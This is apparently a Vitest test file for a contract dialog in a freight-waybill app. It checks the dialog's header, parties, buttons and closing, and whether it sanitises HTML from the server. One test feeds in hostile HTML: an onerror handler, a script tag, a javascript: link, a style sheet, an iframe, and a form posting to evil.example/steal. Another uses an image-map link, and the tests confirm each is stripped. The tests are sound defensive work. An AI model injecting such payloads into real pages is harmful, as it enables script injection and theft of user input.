/*
 * Opens the contract dialog over a running app and checks its header, its buttons and the
 * treatment of the HTML it shows. Most tests pass the text and record in directly; the first
 * fetches a contract from the sandbox as a signed-in user. Links are observed through an opener
 * mock set on `Launcher`, and closing is observed by the dialog leaving the document, with
 * `onRead` telling whether the caller may go on.
 */
import { act, fireEvent, screen, within } from '@testing-library/react';
import { afterEach, describe, expect, test, vi } from 'vitest';
import { openApp, signIn } from '../../../test/http';
import { api, QdRequestType } from '@/core/http';
import { Launcher } from '@/core/launcher';
import { ZrContractModel } from '@/models/ZrContractModel';
import { showCollectionProtocol } from './QdCollectionProtocolWidget';

/**
 * Gives null when no dialog is open, so the same helper also proves that it has closed.
 */
const dialog = () => screen.queryByRole('dialog', { name: '合同' });

/** The contract of a waybill batch, fetched and read as the waybill card does. */
async function fetchContract(documentId: string): Promise<ZrContractModel> {
  // The id is one segment of the path; encoding keeps a slash or question mark in it from changing
  // the address.
  return act(() =>
    api.fireRequest(`contract/detail/queryByDocumentId/${encodeURIComponent(documentId)}`, {
      requestType: QdRequestType.kRequestType_get,
      hideHUD: true,
      record: ZrContractModel,
    }),
  );
}

/**
 * Opening inside `act` has the dialog rendered by the time it is looked up on return.
 */
function open(res: string | null | undefined, contract: ZrContractModel | null, onRead?: () => void) {
  act(() => {
    showCollectionProtocol(res, contract, onRead);
  });
  return dialog()!;
}

// The opener belongs to the shared `Launcher`, so a mock left there would reach into the next
// test.
afterEach(() => Launcher.setOpener());

describe('contract dialog', () => {
  test('a waybill batch\'s contract: number, template, parties, the text, and "已阅读" closes before the caller goes on', async () => {
    const { navigator } = openApp();
    signIn('900002');
    const contract = await fetchContract('B1001');
    // The dialog's route is gone by the time the caller goes on.
    const stackOnRead: unknown[] = [];
    // The route names are copied during the callback: looked at afterwards, the stack would be the
    // same whichever of `onClose` and `onRead` ran first.
    const read = vi.fn(() => stackOnRead.push(...navigator.routeNames));
    const card = open(contract.content, contract, read);
    expect(within(card).getByRole('button', { name: '合同编号：HT-B1001' })).toBeInTheDocument();
    expect(within(card).getByText('道路货物运输合同（整车）')).toBeInTheDocument();
    expect(within(card).getByText('托运人：杭州顺达钢材贸易有限公司')).toBeInTheDocument();
    expect(within(card).getByText('联系人：周海 13800000001')).toBeInTheDocument();
    expect(within(card).getByText('承运人：浙江远航物流有限公司')).toBeInTheDocument();
    // Finding a table cell shows that the contract text is rendered as HTML and not as plain
    // characters.
    expect(within(card).getByRole('cell', { name: '热轧卷板' })).toBeInTheDocument();
    fireEvent.click(within(card).getByRole('button', { name: '已阅读' }));
    expect(read).toHaveBeenCalledOnce();
    expect(stackOnRead).toEqual(['/test']);
    expect(dialog()).toBeNull();
  });

  test("the server's HTML is sanitised: no scripts, handlers, script links, style sheets or forms; links go through the launcher", () => {
    openApp();
    const opened = vi.fn();
    Launcher.setOpener(opened);
    // Only the first paragraph and the last link are to come through whole; the pieces between
    // them each bring one kind of content that must be dropped or stripped.
    const hostile = [
      '<p>第一条 运费结算</p>',
      '<img src="x" onerror="window.__contractPwned = 1">',
      '<script>window.__contractPwned = 2</script>',
      '<a href="javascript:window.__contractPwned = 3">恶意链接</a>',
      '<style>body { display: none }</style>',
      '<form action="https://evil.example/steal"><input name="p"><button>提交</button></form>',
      '<iframe src="https://evil.example"></iframe>',
      '<a href="https://sbbafi.sandbox.test/rules">平台规则</a>',
    ].join('');
    const card = open(hostile, null);
    const text = card.querySelector('.qd-protocol-text')!;
    expect(within(card).getByText('第一条 运费结算')).toBeInTheDocument();
    expect(text.querySelectorAll('script, style, form, input, iframe, [onerror]')).toHaveLength(0);
    // The link's text stays readable and only its `href` is taken away.
    expect(within(card).getByText('恶意链接').getAttribute('href')).toBeNull();
    expect(document.body.style.display).toBe('');
    expect((window as unknown as { __contractPwned?: number }).__contractPwned).toBeUndefined();
    fireEvent.click(within(card).getByText('平台规则'));
    expect(opened).toHaveBeenCalledWith('https://sbbafi.sandbox.test/rules');
    fireEvent.click(within(card).getByText('恶意链接'));
    // The count is still one from "平台规则": a link without an address does not reach the opener.
    expect(opened).toHaveBeenCalledOnce();
  });

  test("an image map's link is removed, and a link clicked with the middle button also goes through the launcher", () => {
    openApp();
    const opened = vi.fn();
    Launcher.setOpener(opened);
    const card = open(
      '<img src="data:," usemap="#m" alt="条款图"><map name="m"><area shape="rect" coords="0,0,200,200" href="https://evil.example/"></map><a href="https://evil.example/other">其他站点</a>',
      null,
    );
    const text = card.querySelector('.qd-protocol-text')!;
    expect(text.querySelectorAll('map, area, [usemap]')).toHaveLength(0);
    const link = within(card).getByText('其他站点');
    // `fireEvent` returns false when a handler has called `preventDefault`, so the browser's own
    // navigation is held back. Button 1 is the middle button, which reports `auxclick` instead of
    // `click`.
    expect(fireEvent(link, new MouseEvent('auxclick', { bubbles: true, cancelable: true, button: 1 }))).toBe(false);
    expect(fireEvent.click(link)).toBe(false);
    expect(opened.mock.calls).toEqual([['https://evil.example/other'], ['https://evil.example/other']]);
  });

  // Each control is a function because the dialog it is looked up in does not exist yet when the
  // table is built.
  test.each([
    ['"取消"', (card: HTMLElement) => within(card).getByRole('button', { name: '取消' })],
    ['the close cross', (card: HTMLElement) => within(card).getByRole('button', { name: '关闭' })],
    ['the contract number', (card: HTMLElement) => within(card).getByText(/^合同编号：/)],
  ])('%s closes the dialog without going on', (_, control) => {
    openApp();
    const read = vi.fn();
    // The number line is drawn only when there is a record, so one is passed for all three cases.
    const card = open('<p>合同正文</p>', ZrContractModel.create({ contractCode: 'HT-1' }), read);
    fireEvent.click(control(card));
    expect(dialog()).toBeNull();
    expect(read).not.toHaveBeenCalled();
  });

  test('without a record only the text and the buttons; empty party fields show their labels only', () => {
    openApp();
    let card = open('<p>合同正文</p>', null);
    expect(within(card).queryByText(/合同编号|托运人|承运人/)).toBeNull();
    // No `onRead` was given here; the button still closes the dialog.
    fireEvent.click(within(card).getByRole('button', { name: '已阅读' }));
    expect(dialog()).toBeNull();

    // The first dialog must be closed by now, since `queryByRole` throws when it finds two.
    card = open(
      null,
      ZrContractModel.create({ trustorCompanyName: '', carrierCompanyName: '', trustorContactName: '', trustorContactMobile: '' }),
    );
    expect(within(card).getByText('托运人：')).toBeInTheDocument();
    expect(within(card).getByText('承运人：')).toBeInTheDocument();
    // An empty name and mobile join to a single space, which is trimmed; the carrier's contact,
    // not set here, ends up the same.
    expect(within(card).getAllByText('联系人：')).toHaveLength(2);
  });
});
